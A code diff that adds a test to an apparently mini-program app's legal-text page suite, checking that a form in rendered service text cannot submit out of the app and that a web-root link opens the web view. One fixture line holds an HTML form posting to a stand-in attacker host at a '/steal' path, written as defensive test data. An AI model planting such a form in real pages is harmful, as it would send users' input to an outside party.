@@ -1,5 +1,6 @@
 import DOMPurify from 'dompurify';
 import { bootApp, type Booted } from '@/test/harness';
+import { getCurrentPages } from '@/host';
 import { settings } from '@/platform/settings';
 import { setTransportDriver } from '@/platform/transport';
 import { allowedWebUrl } from './legalLinks';
@@ -94,6 +95,26 @@ describe('legal text page', () => {
     expect(await app.screen.findByText('链接无效')).toBeInTheDocument();
     expect(app.route()).toBe('pages-sub/my/legal-text');
     spy.mockRestore();
+  });
+
+  it('keeps a form of the service text from leaving the app; a web-root link opens the web view', async () => {
+    const before = settings.webRoot;
+    settings.webRoot = 'https://tavrin.example/';
+    const html = '<form action="https://evil.example/steal"><button>提交</button></form><a href="https://tavrin.example/privacy-policy.html">政策</a>';
+    const spy = vi.spyOn(DOMPurify, 'sanitize').mockImplementation(() => html);
+    try {
+      const app = await openText('privacy_policy', () => json({ code: '0000', data: { title: '隐私', contentRich: html } }));
+      const form = (await app.page().findByRole('button', { name: '提交' })).closest('form')!;
+      const submit = new Event('submit', { bubbles: true, cancelable: true });
+      form.dispatchEvent(submit);
+      expect(submit.defaultPrevented).toBe(true);
+      await app.user.click(app.page().getByText('政策'));
+      await app.waitForRoute('pages-sub/my/legal-webview');
+      expect(decodeURIComponent(String(getCurrentPages().at(-1)?.options.url))).toBe('https://tavrin.example/privacy-policy.html');
+    } finally {
+      spy.mockRestore();
+      settings.webRoot = before;
+    }
   });
 
   it('goes back with the safe back, to the home tab when alone', async () => {
